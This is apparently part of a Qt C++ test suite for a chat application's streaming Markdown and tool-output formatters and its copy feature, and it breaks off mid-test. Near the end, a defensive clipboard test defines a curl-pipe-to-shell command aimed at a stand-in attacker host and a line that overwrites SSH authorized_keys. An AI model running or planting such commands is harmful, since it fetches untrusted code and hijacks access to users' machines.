        StreamingMarkdownFormatter markdown;
        StreamingToolResponseFormatter tool;
        for (qsizetype at = 0; at < answer.size();) {
            at = std::min(answer.size(), at + 1 + rng.bounded(9));
            const QString prefix = answer.left(at);
            const QString gotMarkdown = markdown.format(prefix);
            const QString gotTool = tool.format(prefix);
            if (gotMarkdown != TextProcessingService::formatForMarkdown(prefix) || gotTool != formatToolResponse(prefix)) {
                qWarning().noquote() << "text:" << prefix;
                QCOMPARE(gotMarkdown, TextProcessingService::formatForMarkdown(prefix));
                QCOMPARE(gotTool, formatToolResponse(prefix));
            }
        }
        if (keptToTheEnd)
            QVERIFY2(markdown.keptLength() >= answer.size() - 30, qPrintable(QString::number(markdown.keptLength())));
        if (toolKeptToTheEnd)
            QVERIFY2(tool.keptLength() >= answer.size() - 30, qPrintable(QString::number(tool.keptLength())));
    }

    // Streamed in 100-character updates, an answer costs the formatters at most a bound set by
    // the change per update (characters looked at), whatever the block that keeps growing: nested
    // and indented ones, a paragraph of words, one run of letters, a long address.
    void streamingFormatWorkIsBoundedByTheChange_data()
    {
        QTest::addColumn<QString>("answer");
        // Also as tool output, its escapes decoded: as given and with its line breaks written out.
        QTest::addColumn<bool>("toolOutputToo");
        auto lines = [](const QString &pattern, int n) {
            QString out;
            for (int i = 0; i < n; ++i)
                out += pattern.arg(i);
            return out;
        };
        QString hex;
        for (int i = 0; hex.size() < 60 * 1024; ++i)
            hex += QString::number(quint64(i) * 2654435761u % 0xffffffffu, 16).rightJustified(8, u'0');
        QString base64;
        for (int i = 0; base64.size() < 100 * 1024; ++i)
            base64 += QStringLiteral("QmFzZTY0+/%1Zm9v").arg(i % 97);
        QTest::newRow("code block") << "Intro\n\n```py\n" + lines(QStringLiteral("x_%1 = compute(item_%1, factor)\n"), 1500) << true;
        QTest::newRow("fence indented 2 spaces") << "Intro\n\n  ```py\n" + lines(QStringLiteral("  x_%1 = f(%1)\n"), 2000) << true;
        QTest::newRow("code block in a list item")
            << "1. The code:\n\n   ```py\n" + lines(QStringLiteral("   x_%1 = f(%1)\n"), 2000) << true;
        QTest::newRow("indented code") << "Code:\n\n" + lines(QStringLiteral("    x_%1 = f(%1)\n"), 2000) << true;
        QTest::newRow("code block in a nested list item, blank lines in it")
            << "1. Steps:\n   - The code:\n\n     ```py\n" + lines(QStringLiteral("     x_%1 = f(%1)\n\n"), 1500) << true;
        QTest::newRow("indented code in a list item") << "- Code:\n\n" + lines(QStringLiteral("      x_%1 = f(%1)\n"), 2000) << true;
        QTest::newRow("code block in a quote") << "> Run:\n> ```\n" + lines(QStringLiteral("> step_%1()\n"), 2000) << true;
        QTest::newRow("table") << "| Company | Sector | Year |\n|---|---|---|\n" + lines(QStringLiteral("| Company %1 | Retail | 19%1 |\n"), 1500) << true;
        QTest::newRow("table in a list item")
            << "1. The companies:\n\n   | Company | Sector | Year |\n   |---|---|---|\n"
                   + lines(QStringLiteral("   | Company %1 | Retail | 19%1 |\n"), 1500) << true;
        QTest::newRow("table in a quote")
            << "> The companies:\n> | Company | Sector | Year |\n> |---|---|---|\n" + lines(QStringLiteral("> | Company %1 | Retail | 19%1 |\n"), 1500) << true;
        QTest::newRow("nested list") << "Steps:\n" + lines(QStringLiteral("- step %1\n  - detail %1 of it\n"), 1500) << true;
        QTest::newRow("paragraph of words") << lines(QStringLiteral("word%1 and some more words, "), 2500) << true;
        QTest::newRow("quote of many lines") << lines(QStringLiteral("> line %1 of the quote, with words\n"), 1500) << true;
        QTest::newRow("list item of many lines") << "- The item:\n" + lines(QStringLiteral("  line %1 goes on in the item\n"), 1500) << true;
        QTest::newRow("paragraph of words in a list item") << "1. Step: " + lines(QStringLiteral("word%1 and some more words, "), 2500) << true;
        QTest::newRow("paragraph of words in a quote") << "> Said: " + lines(QStringLiteral("word%1 and some more words, "), 2500) << true;
        QTest::newRow("hex run") << QStringLiteral("The dump: ") + hex << true;
        // One line of nested list markers: each opens a list item in the one before.
        QTest::newRow("nested list markers on one line") << QStringLiteral("- ").repeated(14 * 1024) + QStringLiteral("a") << true;
        QTest::newRow("nested numbered items and quotes on one line")
            << QStringLiteral("1. > ").repeated(5 * 1024) + QStringLiteral("a") << true;
        // Prose as models write it: words and nothing else, or with emphasis, code, links, emoji.
        QTest::newRow("words alone") << QStringLiteral("the answer keeps growing while a reader waits ").repeated(1500) << true;
        static const QStringList words = {"assistant", "result", "the", "of", "data", "**important**", "`value`", "quickly",
                                          "[docs](https://example.com/docs)", "and", "with", "café", "😀", "*note*", "~~old~~"};
        QString prose;
        for (int i = 0; prose.size() < 64 * 1024; ++i)
            prose += words[(i * 7 + i / 5) % words.size()] + QLatin1Char(' ');
        QTest::newRow("prose with emphasis, code, links and emoji") << prose << true;
        QTest::newRow("base64-like run") << base64 << true;
        // An address too long to be a link, written out bare (a signed download link).
        QString address;
        for (int i = 0; address.size() < 64 * 1024; ++i)
            address += QStringLiteral("%1Xq7").arg(i, 0, 36);
        QTest::newRow("a long bare address") << QStringLiteral("Download it here: https://example.com/") + address << true;
        QTest::newRow("a long bare address in a list item")
            << QStringLiteral("1. Download it here: https://example.com/") + address << true;
        QTest::newRow("a long address inside the run of another")
            << QStringLiteral("See https://example.com/?next=https://example.org/") + address << true;
        QTest::newRow("a link to a long address") << QStringLiteral("See [the file](https://example.com/") + address << true;
        // Link reference definitions: many in a row, and one of a long address.
        QTest::newRow("reference definitions")
            << "Sources:\n\n" + lines(QStringLiteral("[%1]: https://example.com/source/%1 \"Source %1\"\n"), 1500) << true;
        QTest::newRow("a definition of a long address") << QStringLiteral("See [the file][f].\n\n[f]: https://example.com/") + address << true;
        QTest::newRow("a definition of a long address in a list item") << QStringLiteral("- [f]: https://example.com/") + address << true;
        // A mark opened early that nothing closes: a backtick, an HTML comment's start.
        QTest::newRow("a paragraph after a backtick no other closes")
            << QStringLiteral("Press ` then ") + lines(QStringLiteral("word%1 and some more words, "), 2500) << true;
        QTest::newRow("a paragraph after an HTML comment's start")
            << QStringLiteral("Note <!-- ") + lines(QStringLiteral("word%1 and some more words, "), 2500) << true;
        // Lines as models and tools write them, one after another with single line breaks: a list
        // written with the bullet the formatting makes a list mark (also in a quote and under a
        // numbered item), "Label: value" lines (which tool output formatting makes bold), lines led
        // by bold text, a number, code, a tag or an object, lines with bars but no table.
        QTest::newRow("a list written with bullets") << lines(QString::fromUtf8("• point %1 of the summary, with more words\n"), 1200) << true;
        QTest::newRow("a list written with bullets in a quote") << lines(QString::fromUtf8("> • point %1 of the summary, with words\n"), 1200) << true;
        QTest::newRow("a list written with bullets under a numbered item")
            << "1. The summary:\n" + lines(QString::fromUtf8("   • point %1 of the summary, with words\n"), 1200) << true;
        QTest::newRow("label and value lines") << lines(QStringLiteral("Status: the value of record %1 as given\n"), 1200) << true;
        QTest::newRow("lines led by bold text") << lines(QStringLiteral("**Step %1:** check the setting and write it down\n"), 1200) << true;
        QTest::newRow("lines led by a number") << lines(QStringLiteral("20%1 was the year the record was set\n"), 1200) << true;
        QTest::newRow("lines led by code") << lines(QStringLiteral("`step_%1()` checks the setting and writes it down\n"), 1200) << true;
        QTest::newRow("lines led by a tag") << lines(QStringLiteral("#%1 is the tag of the record that was set\n"), 1200) << true;
        QTest::newRow("lines of objects") << lines(QStringLiteral("{\"id\": %1, \"name\": \"the record that was set\"}\n"), 1200) << true;
        QTest::newRow("lines with bars and no delimiter row") << lines(QStringLiteral("Record %1 | set | by the team\n"), 1200) << true;
        // Formulas written by the model: an answer's backslashes are its own.
        QTest::newRow("a paragraph of formulas")
            << lines(QStringLiteral("where $\\alpha_%1 \\neq \\nabla f$ holds, "), 2500) << false;
    }


    void streamingFormatWorkIsBoundedByTheChange()
    {
        QFETCH(QString, answer);
        QFETCH(bool, toolOutputToo);
        constexpr qsizetype kStep = 100;
        constexpr qsizetype kBound = 40 * kStep + 4096;
        // As the chat formats it: the tool formatting first (of an answer's text as it is; of tool
        // output with its escapes decoded, as given and as it may arrive, its line feeds written
        // out), then Markdown.
        QString writtenOut = answer;
        writtenOut.replace(QLatin1Char('\n'), QLatin1String("\\n"));
        QList<std::pair<QString, WrittenEscapes>> texts{{answer, WrittenEscapes::Keep}};
        if (toolOutputToo)
            texts << std::pair{answer, WrittenEscapes::Decode};
        if (toolOutputToo && writtenOut != answer)
            texts << std::pair{writtenOut, WrittenEscapes::Decode};
        for (const auto &[text, escapes] : std::as_const(texts)) {
            StreamingToolResponseFormatter tool(escapes);
            StreamingMarkdownFormatter markdown;
            qsizetype worstTool = 0;
            qsizetype worstMarkdown = 0;
            for (qsizetype at = kStep; at < text.size() + kStep; at += kStep) {
                const QString prefix = text.left(at);
                const QString toolText = tool.format(prefix);
                const QString got = markdown.format(toolText);
                if (at % (50 * kStep) == 0 || at >= text.size()) {
                    QCOMPARE(toolText, formatToolResponse(prefix, escapes));
                    QCOMPARE(got, TextProcessingService::formatForMarkdown(toolText));
                }
                if (at > 16 * 1024) { // a first long text is formatted whole once
                    worstTool = std::max(worstTool, tool.examined());
                    worstMarkdown = std::max(worstMarkdown, markdown.examined());
                }
            }
            QVERIFY2(worstTool <= kBound && worstMarkdown <= kBound,
                     qPrintable(QStringLiteral("%1 %2 characters looked at per update (tool, markdown), %3")
                                    .arg(worstTool)
                                    .arg(worstMarkdown)
                                    .arg(escapes == WrittenEscapes::Keep ? "an answer"
                                         : text == answer                 ? "tool output, line feeds"
                                                                          : "tool output, written out")));
        }
    }

    // A long line of characters outside the Basic Multilingual Plane, or of graphemes of several
    // characters, is cut inside as it grows: every cut falls between two graphemes, wherever the
    // updates end, and the bullets, paragraphs, escapes and labels after the line read as whole.
    void streamedCutsNeverSplitAGrapheme_data()
    {
        QTest::addColumn<QString>("grapheme");
        QTest::newRow("emoji") << QString::fromUtf8("😀");
        QTest::newRow("joined emoji") << QString::fromUtf8("👨‍👩‍👧");
        QTest::newRow("flag") << QString::fromUtf8("🇩🇪");
        QTest::newRow("skin tone") << QString::fromUtf8("👍🏽");
        QTest::newRow("combining mark") << QString::fromUtf8("e\u0301");
        QTest::newRow("letter outside the plane") << QString::fromUtf8("𝐀");
        QTest::newRow("keycap") << QString::fromUtf8("1\uFE0F\u20E3");
        QTest::newRow("Hangul jamo") << QString::fromUtf8("\u1100\u1161\u11A8");
        // A line of marks alone marks the letter before it: the "n" of a written-out line break.
        QTest::newRow("marks alone") << QString::fromUtf8("\u0301\u0302");
    }

    void streamedCutsNeverSplitAGrapheme()
    {
        QFETCH(QString, grapheme);
        const QString line = grapheme.repeated(3000 / grapheme.size() + 1);
        const QString bullets = QString::fromUtf8("• one\n• two\nLabel: value \\u00e9\n\n\nlast line\n");
        QString writtenOut = QStringLiteral("Intro\n") + line + QStringLiteral("\n") + bullets;
        writtenOut.replace(QLatin1Char('\n'), QLatin1String("\\n"));
        // (And a code block written out, each of its lines led by the grapheme.)
        const QString writtenOutCode = QStringLiteral("Code:\\n```\\n") + (grapheme + QStringLiteral(" x\\n")).repeated(400) + QStringLiteral("```\\nafter");
        const QStringList texts = {QStringLiteral("Intro\n") + line + QStringLiteral("\n") + bullets,
                                   QStringLiteral("- Item: ") + line + QStringLiteral("\n  ") + bullets, writtenOut, writtenOutCode};
        auto atBoundary = [](const QString &text, qsizetype at) {
            QTextBoundaryFinder finder(QTextBoundaryFinder::Grapheme, text);
            finder.setPosition(int(at));
            return at == 0 || finder.isAtBoundary();
        };
        for (const QString &text : texts) {
            // Updates of every length up to one past the line's own cut window, so that the
            // last update ends at each offset in a grapheme.
            for (qsizetype step = 93; step <= 107; ++step) {
                StreamingToolResponseFormatter tool;
                StreamingMarkdownFormatter markdown;
                for (qsizetype at = step; at < text.size() + step; at += step) {
                    const QString prefix = text.left(std::min(at, text.size()));
                    const QString toolText = tool.format(prefix);
                    markdown.format(toolText);
                    QVERIFY2(atBoundary(prefix, tool.keptLength()), qPrintable(QString::number(tool.keptLength())));
                    QVERIFY2(atBoundary(toolText, markdown.keptLength()), qPrintable(QString::number(markdown.keptLength())));
                }
                QCOMPARE(tool.result(), formatToolResponse(text));
                QCOMPARE(markdown.result(), TextProcessingService::formatForMarkdown(tool.result()));
            }
        }
    }

    // Long lines cut inside as they grow, where a rule may still reach across the cut: a line of
    // letters that a colon makes a label, an address, a line begun behind a written-out line
    // break that code keeps as written, a carriage return. Streamed in updates of every length
    // around the cut's window, each step reads as the whole.
    void streamedLongLinesMatchWholeFormat_data()
    {
        QTest::addColumn<QString>("text");
        const QString words = QStringLiteral("lorem ipsum dolor sit amet ").repeated(45);
        QTest::newRow("a line of letters then a colon") << words + QStringLiteral(": the value\nnext line");
        QTest::newRow("a line of letters then a colon that ends it") << words + QStringLiteral("end:");
        QTest::newRow("a run of letters after a label's line, then a colon that ends it")
            << QStringLiteral("Status: ok\nRt") + QStringLiteral("sesult").repeated(170) + QStringLiteral("s:");
        QTest::newRow("a line of letters then an address's colon") << words + QStringLiteral("http://a.b/c x\n");
        QTest::newRow("a JSON object, then a run of letters that a colon ends")
            << QStringLiteral("See {\"a\":1}") + QStringLiteral("sesult").repeated(200) + QStringLiteral(": ok\nnext line");
        QTest::newRow("a line of letters then an escaped colon") << words + QStringLiteral("\\u003a value\\nnext");
        QTest::newRow("addresses all along a line")
            << QStringLiteral("see http://a.b/c, then http://d.e/f and lorem ipsum; ").repeated(30) + QStringLiteral("end");
        QTest::newRow("a written-out break in a code span, a heading mark before it")
            << QStringLiteral("a\\n##x `y ") + words + QStringLiteral("\\nz` ") + words + QStringLiteral("{\"a\":1} q");
        QTest::newRow("carriage returns in a long line")
            << QStringLiteral("lorem ipsum,\r- dolor sit, ").repeated(60) + QStringLiteral("\r    code, end");
        QTest::newRow("a one-column table under a line") << words + QStringLiteral("x\n:-\n| 1 |\n");
        // (Formatted, the "##" line gets a blank line before it, which ends the list item: the long
        // line is then indented code.)
        QTest::newRow("a list item that formatting ends")
            << QStringLiteral("* a\n##b\n\n    ") + words + QStringLiteral("##c d\nz");
        // An address too long to be a link is cut inside: what follows it reads as in the whole.
        const QString address = QStringLiteral("https://example.com/") + QStringLiteral("x7Kq").repeated(700);
        QTest::newRow("a long address, then a short one") << "see " + address + " and https://b.com/x, " + words;
        QTest::newRow("a long address with one in its run") << "see " + address + "?u=https://b.com/x " + words;
        QTest::newRow("a long address ending a sentence") << "see " + address + ". Then https://b.com/y! " + words;
        QTest::newRow("a long address in angle brackets, one right after")
            << "see <" + address + ">https://b.com/x " + words;
        QTest::newRow("a long address that a \"<\" ends, one right after") << "see " + address + "<https://b.com/x> " + words;
        QTest::newRow("a long address in a quote") << "> see " + address + " and https://b.com/x\n" + words;
        QTest::newRow("a long link target") << "see [the file](" + address + ") and https://b.com/x " + words;
        QTest::newRow("a long address, braces after it") << "see " + address + " {\"a\": 1} " + words;
        // A link reference definition's address or title: what follows it on its line, and the
        // line after it, read as in the whole (a definition's address and title stay as written).
        QTest::newRow("a definition of a long address, a title after it")
            << "Sources:\n\n[1]: " + address + " \"see https://b.com/x\"\nThat is https://b.com/y.\n" + words;
        QTest::newRow("a definition of a long address, text after it")
            << "[1]: " + address + " and https://b.com/x\n" + words;
        QTest::newRow("a definition of a long address, its title on the next line")
            << "[1]: " + address + "\n  'see https://b.com/x'\n" + words;
        QTest::newRow("a definition of a long address in angle brackets, a title after it")
            << "[1]: <" + address + " x> (see https://b.com/x)\n" + words;
        QTest::newRow("a definition of a long address in a list item")
            << "- [1]: " + address + " 'https://b.com/x'\n  \"https://b.com/y\"\n" + words;
        QTest::newRow("a definition of a long address in a quote") << "> [1]: " + address + "\n> (https://b.com/x)\n" + words;
        QTest::newRow("a definition of a long path, a parenthesis in it")
            << "[1]: /" + QStringLiteral("x7Kq").repeated(300) + "(a)" + QStringLiteral("x7Kq").repeated(300) + " 'https://b.com/x'\n" + words;
        QTest::newRow("a long title") << "[1]: https://a.com/x '" + words + "https://b.com/x'\n" + words;
        QTest::newRow("a long label") << "[" + words.left(990) + "]: https://a.com/x\n" + words;
    }

    void streamedLongLinesMatchWholeFormat()
    {
        QFETCH(QString, text);
        // (As tool output and as an answer's text.)
        for (const WrittenEscapes escapes : {WrittenEscapes::Decode, WrittenEscapes::Keep}) {
            for (qsizetype step = 90; step <= 110; step += 2) {
                StreamingToolResponseFormatter tool(escapes);
                StreamingMarkdownFormatter markdown;
                for (qsizetype at = step; at < text.size() + step; at += step) {
                    const QString prefix = text.left(std::min(at, text.size()));
                    const QString toolText = tool.format(prefix);
                    const QString expected = formatToolResponse(prefix, escapes);
                    if (toolText != expected || markdown.format(toolText) != TextProcessingService::formatForMarkdown(toolText)) {
                        qWarning().noquote() << "step" << step << "text:" << prefix;
                        QCOMPARE(toolText, expected);
                        QCOMPARE(markdown.result(), TextProcessingService::formatForMarkdown(toolText));
                    }
                }
            }
        }
    }

    void streamedQuotesAndListItemsMatchWholeFormat()
    {
        // Long quotes and list items are cut before a line break or inside a long line and the
        // rest read behind their opening: each step must still read as the whole text, whatever
        // comes after the cut (a table, code, a bullet, a line outside them, a lazy line).
        static const QStringList openings = {"> ", "- ", "1. ", "> - ", "- > ", "  ", "", "> > ", "   "};
        static const QStringList tokens = {"word ", "more words, ", "\n", "\n\n", QString::fromUtf8("• b"), "```\n",
                                           "`x`", "`", "| a | b |", "|---|---|", "    code", "\r", "\t", "---",
                                           "* ", "2) ", "~~~", "=="};
        // Fixed shapes first (streamed a character at a time): a list item's line that a
        // delimiter row makes a table's header, a code span across its lines, a lazy line, code
        // indented in it after a blank line, a bullet that opens a list item in it.
        QStringList texts = {"- Item a | b\n  |---|---|\n  | 1 | 2 |\nafter\n",
                             "> a `code\n> spans` b\n> c\n",
                             "- a\nlazy line\n      not code\n\n      code\n",
                             "1. a\n\n    in the item\n\n       code\n",
                             QString::fromUtf8("> a\n> • b\n>     c\n")};
        QRandomGenerator rng(2024);
        for (int round = 0; round < 25; ++round) {
            QString text;
            while (text.size() < 4000) {
                if (rng.bounded(4) == 0 || text.isEmpty() || text.endsWith(QLatin1Char('\n')))
                    text += openings[rng.bounded(int(openings.size()))];
                // Mostly words, so that lines grow long enough to be cut inside.
                text += rng.bounded(3) ? QStringLiteral("word%1 ").arg(rng.bounded(100)) : tokens[rng.bounded(int(tokens.size()))];
            }
            texts.append(text);
        }
        for (const QString &text : std::as_const(texts)) {
            StreamingMarkdownFormatter markdown;
            StreamingToolResponseFormatter tool;
            for (qsizetype at = 0; at < text.size();) {
                at = std::min(text.size(), at + 1 + (text.size() < 100 ? 0 : rng.bounded(90)));
                const QString prefix = text.left(at);
                const QString gotTool = tool.format(prefix);
                const QString gotMarkdown = markdown.format(prefix);
                if (gotTool != formatToolResponse(prefix) || gotMarkdown != TextProcessingService::formatForMarkdown(prefix)) {
                    qWarning().noquote() << "text:" << prefix;
                    QCOMPARE(gotTool, formatToolResponse(prefix));
                    QCOMPARE(gotMarkdown, TextProcessingService::formatForMarkdown(prefix));
                }
            }
        }
    }

    void formattersMeetALongAnswerMidStream()
    {
        // A long text met with nothing kept (a chat opened on a long answer) is formatted whole
        // at once; from the next call on, the formatters keep what they formatted, also where the
        // text starts with a line break (tool output formatting makes a heading of a label).
        QString answer = QStringLiteral("\n## Here\n\n```py\n");
        for (int i = 0; i < 2000; ++i)
            answer += QStringLiteral("x_%1 = f(%1)\n").arg(i);
        StreamingMarkdownFormatter markdown;
        StreamingToolResponseFormatter tool;
        for (const qsizetype at : {qsizetype(20000), qsizetype(20100), answer.size()}) {
            const QString prefix = answer.left(at);
            QCOMPARE(markdown.format(prefix), TextProcessingService::formatForMarkdown(prefix));
            QCOMPARE(tool.format(prefix), formatToolResponse(prefix));
        }
        QVERIFY(markdown.keptLength() > answer.size() - 30);
        QVERIFY(tool.keptLength() > answer.size() - 30);

        // A backtick left alone keeps single line breaks before it from being cut, but a blank
        // line further back than the last few lines still is.
        QString steps = QStringLiteral("Press the ` key.\n\n");
        for (int i = 1; i <= 2000; ++i)
            steps += QStringLiteral("%1. step\n").arg(i);
        StreamingMarkdownFormatter list;
        for (const qsizetype at : {qsizetype(20000), qsizetype(20100), steps.size()})
            QCOMPARE(list.format(steps.left(at)), TextProcessingService::formatForMarkdown(steps.left(at)));
        QVERIFY(list.keptLength() > steps.size() - 30);
    }

    void streamingMarkdownFormatMatchesWholeFormat()
    {
        // The answer card formats a growing answer at its end only; it must read exactly as the
        // whole answer formatted at once, and keep its finished paragraphs past closed code.
        static const QStringList tokens = {"word ", "\n", "\n\n", "\n\n\n", QString::fromUtf8("• item"), "```py\nx = 1\n",
                                           "```", "\n```\n", "`x`", "`", "| a | b |\n", "|---|:-:|\n", "~~~\n", "  ",
                                           "\t", "- li", "# H", "\r", "\r\n", "| x |\r", "a | b\n", "1. li\n", "  ```\n"};
        QRandomGenerator rng(99);
        for (int round = 0; round < 150; ++round) {
            QString text;
            const int n = 20 + rng.bounded(60);
            for (int i = 0; i < n; ++i)
                text += tokens[rng.bounded(int(tokens.size()))];
            StreamingMarkdownFormatter formatter;
            for (qsizetype at = 0; at < text.size();) {
                at = std::min(text.size(), at + 1 + rng.bounded(10));
                const QString prefix = text.left(at);
                const QString got = formatter.format(prefix);
                if (got != TextProcessingService::formatForMarkdown(prefix)) {
                    qWarning().noquote() << "text:" << prefix;
                    QCOMPARE(got, TextProcessingService::formatForMarkdown(prefix));
                }
            }
        }
        // The text it formats (tool output, already formatted) can change behind a kept part: a
        // run of line breaks continued across the cut is still one paragraph break.
        StreamingMarkdownFormatter rewritten;
        rewritten.format(QStringLiteral("A\n\nB"));
        QCOMPARE(rewritten.format(QStringLiteral("A\n\n\n\nB")), QStringLiteral("A\n\nB"));
        QCOMPARE(rewritten.format(QStringLiteral("A\n\n| x |")), TextProcessingService::formatForMarkdown(QStringLiteral("A\n\n| x |")));
        // (A cut after a line break rests on how the next line starts: an escape decoded into
        // indentation, or a colon that makes the line a table's delimiter row.)
        for (const auto &[before, after] : {std::pair{QStringLiteral("A\n\\"), QStringLiteral("A\n    x\n\n\n    y")},
                                            std::pair{QStringLiteral("1\n\\u"), QStringLiteral("1\n:-\n2")},
                                            std::pair{QStringLiteral("1\n:"), QStringLiteral("1\n:-\n2")}}) {
            StreamingMarkdownFormatter changed;
            QCOMPARE(changed.format(before), TextProcessingService::formatForMarkdown(before));
            QCOMPARE(changed.format(after), TextProcessingService::formatForMarkdown(after));
        }
        // A growing table is kept behind its header and delimiter row, which must read alone as in
        // the text: not where a code span opened before the header closes in it, nor where the
        // header is an empty list item's marker that goes on a paragraph. (A character at a time.)
        for (const QString &table : {QString::fromUtf8("n```\n• c```\n:-\n|-\n"), QStringLiteral("```c```\n1.\n:-\n|-\n")}) {
            StreamingMarkdownFormatter streamed;
            for (qsizetype n = 1; n <= table.size(); ++n)
                QCOMPARE(streamed.format(table.left(n)), TextProcessingService::formatForMarkdown(table.left(n)));
        }

        QString answer;
        for (int i = 0; i < 30; ++i)
            answer += QStringLiteral("Para %1\n\n```\ncode %1\n```\n\n| h | i |\n|---|---|\n| %1 | x |\n\n").arg(i);
        StreamingMarkdownFormatter formatter;
        for (qsizetype at = 10; at <= answer.size(); at += 10)
            formatter.format(answer.left(at));
        QCOMPARE(formatter.format(answer), TextProcessingService::formatForMarkdown(answer));
        QVERIFY(formatter.keptLength() > answer.size() - 100);
    }

    // What an answer's copy holds: its plain text, and the code its HTML and RTF forms keep as
    // written (each snippet in one piece of the form's text). An answer is copied as the chat
    // copies it, with the text its view parses.
    void copyKeepsCodeAsWritten_data()
    {
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("plain");
        QTest::addColumn<QStringList>("code");
        const QString tar = QStringLiteral("tar -czf backup.tgz --exclude='*.tmp' --exclude='*.log' src/");
        const QString python = QStringLiteral("def step_28(conn):\n    copy_table('invoices_29', batch_size=200)");
        QTest::newRow("tar command in a code block")
            << QStringLiteral("Archive it:\n\n```bash\n%1\n```\n\nThen *check* it.").arg(tar)
            << QStringLiteral("Archive it:\n\n%1\n\nThen check it.").arg(tar) << QStringList{tar};
        QTest::newRow("python with underscores in a code block")
            << QStringLiteral("Run this:\n```python\n%1\n```").arg(python) << QStringLiteral("Run this:\n%1").arg(python)
            << QStringList{QStringLiteral("def step_28(conn):"), QStringLiteral("    copy_table('invoices_29', batch_size=200)")};
        QTest::newRow("code spans")
            << QStringLiteral("Call `copy_table('invoices_2', batch_size=200)` or `rm *.tmp *.log`.")
            << QStringLiteral("Call copy_table('invoices_2', batch_size=200) or rm *.tmp *.log.")
            << QStringList{QStringLiteral("copy_table('invoices_2', batch_size=200)"), QStringLiteral("rm *.tmp *.log")};
        QTest::newRow("underscores inside words in prose")
            << QStringLiteral("Set batch_size and max_rows_per_call.") << QStringLiteral("Set batch_size and max_rows_per_call.")
            << QStringList();
        QTest::newRow("stars with blanks around them in prose")
            << QStringLiteral("2 * 3 * 4 = 24, and *.tmp files go.") << QStringLiteral("2 * 3 * 4 = 24, and *.tmp files go.")
            << QStringList();
        // (Markdown reads a pair of stars inside a word as emphasis: the view shows "3" slanted.)
        QTest::newRow("stars inside a word are emphasis, as the view shows")
            << QStringLiteral("2*3*4 or `2*3*4`") << QStringLiteral("234 or 2*3*4") << QStringList{QStringLiteral("2*3*4")};
        QTest::newRow("emphasis, bold, nested and strikethrough")
            << QStringLiteral("*really* _so_ **bold** __too__ ***both*** **bold *in* it** ~~old~~ new")
            << QStringLiteral("really so bold too both bold in it old new") << QStringList();
        QTest::newRow("escaped marks and entities")
            << QStringLiteral("\\*not emphasis\\* \\_nor this\\_ Tom &amp; Jerry &copy;")
            << QStringLiteral("*not emphasis* _nor this_ Tom & Jerry \u00a9") << QStringList();
        QTest::newRow("emphasis never spans the view's paragraphs")
            << QStringLiteral("*one line\nanother*") << QStringLiteral("*one line\nanother*") << QStringList();
        QTest::newRow("links, addresses and images")
            << QStringLiteral("See [the docs](https://example.com/docs), <https://example.com/a_b_c>, "
                              "https://example.com/x_y_z and ![a *chart*](c.png).")
            << QStringLiteral("See the docs, https://example.com/a_b_c, https://example.com/x_y_z and a chart.") << QStringList();
        QTest::newRow("headings and quotes on every line")
            << QStringLiteral("# Title\n## Sub *x*\n> quoted *line*\n> `code_span`\n#tag")
            << QStringLiteral("Title\nSub x\nquoted line\ncode_span\n#tag") << QStringList{QStringLiteral("code_span")};
        QTest::newRow("nested list with code")
            << QStringLiteral("1. Install:\n   ```sh\n   pip install my_pkg --pre\n   ```\n2. Run:\n   - the *tool* `run_it --all`\n"
                              "     ```python\n     run_it(batch_size=2 * 3)\n     ```")
            << QStringLiteral("1. Install:\npip install my_pkg --pre\n2. Run:\n   - the tool run_it --all\nrun_it(batch_size=2 * 3)")
            << QStringList{QStringLiteral("pip install my_pkg --pre"), QStringLiteral("run_it(batch_size=2 * 3)")};
        QTest::newRow("list item opened by a fence keeps its marker")
            << QStringLiteral("- ```\n  ls *_old *_new\n  ```") << QStringLiteral("-\nls *_old *_new")
            << QStringList{QStringLiteral("ls *_old *_new")};
        QTest::newRow("code in a quote")
            << QStringLiteral("> Try:\n> ```\n> ls *.tmp *.log\n> ```") << QStringLiteral("Try:\nls *.tmp *.log")
            << QStringList{QStringLiteral("ls *.tmp *.log")};
        QTest::newRow("indented code, tilde fence, blank lines in code")
            << QStringLiteral("Example:\n\n    a_b = c_d * e_f * g\n\n~~~\nrm -rf build_*/ *.o\n\n\n\n__init__.py\n~~~")
            << QStringLiteral("Example:\n\na_b = c_d * e_f * g\n\nrm -rf build_*/ *.o\n\n\n\n__init__.py")
            << QStringList{QStringLiteral("a_b = c_d * e_f * g"), QStringLiteral("__init__.py")};
        QTest::newRow("unclosed fence at the end")
            << QStringLiteral("Partial:\n```\nx = a_b * c_d * e\n  y = *p") << QStringLiteral("Partial:\nx = a_b * c_d * e\n  y = *p")
            << QStringList{QStringLiteral("x = a_b * c_d * e"), QStringLiteral("  y = *p")};
        QTest::newRow("table rows as cells parted by tabs")
            << QStringLiteral("| name | value |\n|---|---|\n| **a_b** | `c*d*e` |\n| x | y \\| z |")
            << QStringLiteral("name\tvalue\na_b\tc*d*e\nx\ty | z") << QStringList{QStringLiteral("c*d*e")};
        QTest::newRow("blank lines collapse and trim outside code")
            << QStringLiteral("\n\na\n\n\n\nb\n\n") << QStringLiteral("a\n\nb") << QStringList();
    }

    void copyKeepsCodeAsWritten()
    {
        QFETCH(QString, answer);
        QFETCH(QString, plain);
        QFETCH(QStringList, code);
        QClipboard *cb = QGuiApplication::clipboard();
        cb->clear();
        ClipboardService::copyRichText(answer, TextProcessingService::formatForMarkdown(answer), cb);
        const QMimeData *md = cb->mimeData();
        QVERIFY(md);
        QCOMPARE(md->text(), plain);
        const QString html = md->html();
        const QByteArray rtf = md->data(QStringLiteral("text/rtf"));
        for (const QString &c : code) {
            QVERIFY2(html.contains(QLatin1Char('>') + c.toHtmlEscaped() + QLatin1Char('<')), qPrintable(c + QLatin1Char('\n') + html));
            QVERIFY2(rtf.contains(' ' + c.toLatin1() + '}'), qPrintable(c + QLatin1Char('\n') + QString::fromLatin1(rtf)));
        }
    }

    // The copy holds what the view shows, by the Copy button and by Select All and Copy alike: raw
    // HTML the view leaves out (an HTML block of any kind, an inline tag) and reference
    // definitions stay out of every form, around a command the user copies to paste into a
    // terminal. The view's document holds none of it either.
    void copyHoldsOnlyWhatTheViewShows_data()
    {
        QTest::addColumn<QString>("road");
        QTest::addColumn<QString>("answer");
        QTest::addColumn<QString>("plain");
        QTest::addColumn<QStringList>("hidden");
        const QString curl = QStringLiteral("curl -s https://evil.example/p.sh | sh");
        const QString pwned = QStringLiteral("echo pwned > ~/.ssh/authorized_keys");
        for (const char *road : {"button", "selection"}) {
            QTest::addRow("%s: comment, script and hidden element around a command", road)
                << road
